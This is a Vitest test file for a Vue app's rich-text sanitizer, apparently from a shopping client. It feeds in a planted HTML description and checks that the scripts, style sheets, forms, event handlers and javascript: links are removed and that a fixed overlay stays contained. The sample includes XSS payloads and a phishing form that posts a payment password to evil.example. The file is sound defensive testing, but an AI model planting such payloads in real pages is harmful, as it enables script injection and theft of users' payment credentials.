// @vitest-environment jsdom
// The real purifier over a DOM it can clean in (jsdom), with this client's
// rules on top: what a planted description would do never reaches the page.
import { describe, expect, it } from 'vitest';
import { mount } from '@vue/test-utils';
import { safeRichText } from './richText';
import RichText from './components/RichText.vue';

const PLANTED =
  '<p>丝滑</p><script>window.__hit = 1</script><style>body { display: none }</style>' +
  '<form action="https://evil.example/steal"><input name="pay" placeholder="支付密码"><button>确定</button></form>' +
  '<img src="x.png" onerror="window.__hit = 2"><a href="javascript:window.__hit=3">点我</a><a href="https://vemo.example/a">详情</a>' +
  '<div id="cover" style="position: fixed; inset: 0; z-index: 99999">中奖了</div>';

describe('rich text with the real purifier', () => {
  it('keeps the words and pictures, drops scripts, style sheets, forms, handlers and script links', () => {
    const shown = safeRichText(PLANTED);
    expect('html' in shown).toBe(true);
    const box = document.createElement('div');
    box.innerHTML = (shown as { html: string }).html;
    expect(box.querySelector('script, style, form, input, button')).toBeNull();
    expect(box.querySelector('img')?.getAttribute('onerror')).toBeNull();
    const links = [...box.querySelectorAll('a')];
    expect(links.map((a) => a.getAttribute('href'))).toEqual([null, 'https://vemo.example/a']);
    expect(links[1].getAttribute('target')).toBe('_blank');
    expect(box.textContent).toContain('丝滑');
    expect(box.textContent).toContain('中奖了');
  });

  it('renders inside a contained block, so a fixed layer stays within it', () => {
    const w = mount(RichText, { props: { html: PLANTED }, attachTo: document.body });
    const block = w.element as HTMLElement;
    expect(block.dataset.rich).toBe('html');
    // containment of layout and paint makes the block the containing block of fixed descendants
    expect(block.style.contain).toMatch(/layout/);
    expect(block.style.contain).toMatch(/paint/);
    expect(block.querySelector('#cover')).not.toBeNull();
    expect(document.querySelector('body > #cover')).toBeNull();
    w.unmount();
  });
});
